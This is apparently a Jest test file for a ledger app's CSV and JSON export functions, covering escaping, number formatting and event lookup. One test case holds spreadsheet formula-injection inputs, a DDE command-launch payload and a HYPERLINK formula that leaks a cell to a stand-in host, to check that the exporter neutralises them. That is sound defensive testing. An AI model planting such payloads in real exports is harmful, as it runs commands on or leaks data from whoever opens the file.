import { exportLedgerCsv, exportLedgerJson } from "./exportDocuments";
import { defaultLedger, type LedgerState } from "./model";
import { makeEvent, makeLedger, makeTransaction } from "./testing/factories";

/**
 * Written out here rather than taken from the exporter, so a renamed or moved column makes the
 * tests fail.
 */
const TITLES = '"Date","Type","Amount","Category","Method","Notes","Event"';

describe("exportLedgerCsv", () => {
  it("gives the title row alone, without a line feed, for a ledger without transactions", () => {
    expect(exportLedgerCsv(defaultLedger())).toBe(TITLES);
  });

  const trip = makeEvent({ id: "ev-1", name: "Trip" });
  it.each([
    [
      "a plain expense",
      makeTransaction({ date: "2026-01-02T03:04:05.678Z" }),
      '"2026-01-02T03:04:05.678Z","expense","1500","Food","cash","",""',
    ],
    [
      "twelve and a half",
      makeTransaction({ amount: 12.5, date: "D" }),
      '"D","expense","12.5","Food","cash","",""',
    ],
    [
      "an amount whose shortest form is long",
      makeTransaction({ amount: 0.1 + 0.2, date: "D" }),
      '"D","expense","0.30000000000000004","Food","cash","",""',
    ],
    [
      "a note with a quotation mark, a comma and a line break",
      makeTransaction({ notes: 'He said "hi",\nthen left', date: "D" }),
      '"D","expense","1500","Food","cash","He said ""hi"",\nthen left",""',
    ],
    [
      "non-ASCII text unchanged",
      makeTransaction({ notes: "Café ☕ — කෑම", date: "D" }),
      '"D","expense","1500","Food","cash","Café ☕ — කෑම",""',
    ],
    [
      "income by upi tied to an event",
      makeTransaction({
        type: "income",
        category: "Gift",
        method: "upi",
        eventId: "ev-1",
        date: "D",
      }),
      '"D","income","1500","Gift","upi","","Trip"',
    ],
    [
      "an event that no longer exists",
      makeTransaction({ eventId: "gone", date: "D" }),
      '"D","expense","1500","Food","cash","",""',
    ],
    [
      "quotation marks in a category",
      makeTransaction({ category: '"Big" "buys"', date: "D" }),
      '"D","expense","1500","""Big"" ""buys""","cash","",""',
    ],
    [
      "texts that a spreadsheet would run, each after a quote",
      makeTransaction({
        category: "+cmd|' /C calc'!A0",
        notes: '=HYPERLINK("http://x?leak="&A1,"see")',
        eventId: "ev-at",
        date: "D",
      }),
      `"D","expense","1500","'+cmd|' /C calc'!A0","cash","'=HYPERLINK(""http://x?leak=""&A1,""see"")","'@Trip"`,
    ],
    [
      "a note that already begins with a quote before a trigger, after one more",
      makeTransaction({ notes: "'-5 off", date: "D" }),
      `"D","expense","1500","Food","cash","''-5 off",""`,
    ],
    [
      "notes beginning with a minus, a tab or a carriage return",
      makeTransaction({ category: "-", notes: "\t\rx", date: "D" }),
      `"D","expense","1500","'-","cash","'\t\rx",""`,
    ],
  ])("writes %s", (_, tx, row) => {
    const state: LedgerState = {
      ...defaultLedger(),
      transactions: [tx],
      events: [trip, makeEvent({ id: "ev-at", name: "@Trip" })],
    };
    expect(exportLedgerCsv(state)).toBe(`${TITLES}\n${row}`);
  });

  it("keeps the ledger's order and names the first event with a shared id", () => {
    const first = makeTransaction({ amount: 1, eventId: "dup" });
    const second = makeTransaction({ amount: 2 });
    // Both events carry the id "dup". The exporter's map keeps the first name it meets, so the
    // cell must read "First"; overwriting entries would give "Second".
    const state: LedgerState = {
      ...defaultLedger(),
      transactions: [first, second],
      events: [makeEvent({ id: "dup", name: "First" }), makeEvent({ id: "dup", name: "Second" })],
    };
    const rows = exportLedgerCsv(state).split("\n");
    expect(rows).toHaveLength(3);
    // The date comes from the factory, so the pattern accepts any text there; the anchors tie the
    // amount 1 and the event name to one and the same row.
    expect(rows[1]).toMatch(/^"[^"]+","expense","1",.*,"First"$/);
    expect(rows[2]).toMatch(/,"2",/);
  });

  it("writes one row per transaction of a large ledger, every amount reading back the same", () => {
    const state = makeLedger({ transactions: 2000, events: 10, seed: 7 });
    const text = exportLedgerCsv(state);
    // A line break inside a quoted note also splits the text below. The expected count is
    // therefore one title, one line per transaction and one more per note with a break, which
    // holds as long as such a note has a single break and no other cell has one.
    const notesWithBreaks = state.transactions.filter((t) => t.notes?.includes("\n")).length;
    expect(text.split("\n")).toHaveLength(1 + state.transactions.length + notesWithBreaks);
    expect(text.endsWith("\n")).toBe(false);
    // With the m flag, ^ matches after each line feed, so a row is found even when the note before
    // it was broken over two lines. The title row does not match, because "Type" starts with a
    // capital and the second cell must be lower-case letters.
    const amounts = [...text.matchAll(/^"[^"]*","[a-z]+","([^"]*)"/gm)].map((m) => Number(m[1]));
    // Compares values and order at once: each text must read back to the same number, without
    // rounding.
    expect(amounts).toEqual(state.transactions.map((t) => t.amount));
  });
});

describe("exportLedgerJson", () => {
  it("writes a fresh ledger with the fields in order, empty lists as [] and no final line break", () => {
    expect(exportLedgerJson(defaultLedger())).toBe(
      [
        "{",
        '  "transactions": [],',
        '  "events": [],',
        '  "categories": [],',
        '  "expenseCategories": [',
        '    "Food",',
        '    "Transport",',
        '    "Shopping",',
        '    "Bills",',
        '    "Entertainment",',
        '    "Health",',
        '    "Education",',
        '    "Other"',
        "  ],",
        '  "incomeCategories": [',
        '    "Salary",',
        '    "Gift",',
        '    "Other"',
        "  ],",
        '  "eventCategories": [',
        '    "Trip",',
        '    "Birthday",',
        '    "Wedding",',
        '    "Party",',
        '    "Business",',
        '    "Custom"',
        "  ],",
        '  "settings": {',
        '    "username": "",',
        '    "currency": "LKR",',
        '    "onboarded": false,',
        '    "theme": "dark",',
        '    "monthlyBudget": 0,',
        '    "lockType": "none",',
        '    "lockSecret": "",',
        '    "lockHint": ""',
        "  },",
        '  "recurring": [],',
        '  "categoryBudgets": []',
        "}",
      ].join("\n"),
    );
  });

  it("nests records, keeps extra fields, writes {} for an empty object and escapes texts", () => {
    const tx = makeTransaction({ amount: 12.5, notes: 'a "q"\tb\u0001', id: "t1", date: "D" });
    // Replacing `transactions` after the spread keeps its original first place, whereas `extra` is
    // a new key and goes last. The check on the end of the text relies on that.
    const state = {
      ...defaultLedger(),
      transactions: [tx],
      extra: { nested: {}, list: [1500] },
    } as LedgerState;
    const text = exportLedgerJson(state);
    expect(text).toContain(
      [
        '  "transactions": [',
        "    {",
        '      "amount": 12.5,',
        '      "type": "expense",',
        '      "category": "Food",',
        '      "method": "cash",',
        '      "date": "D",',
        '      "id": "t1",',
        '      "notes": "a \\"q\\"\\tb\\u0001"',
        "    }",
        "  ],",
      ].join("\n"),
    );
    // The empty object stays on one line, while a list with a single number is still spread over
    // three.
    expect(
      text.endsWith(
        [
          '  "extra": {',
          '    "nested": {},',
          '    "list": [',
          "      1500",
          "    ]",
          "  }",
          "}",
        ].join("\n"),
      ),
    ).toBe(true);
    // Parsing back shows that the escapes for the quotation marks, the tab and the control
    // character restore the original note.
    expect(JSON.parse(text)).toEqual(state);
  });
});
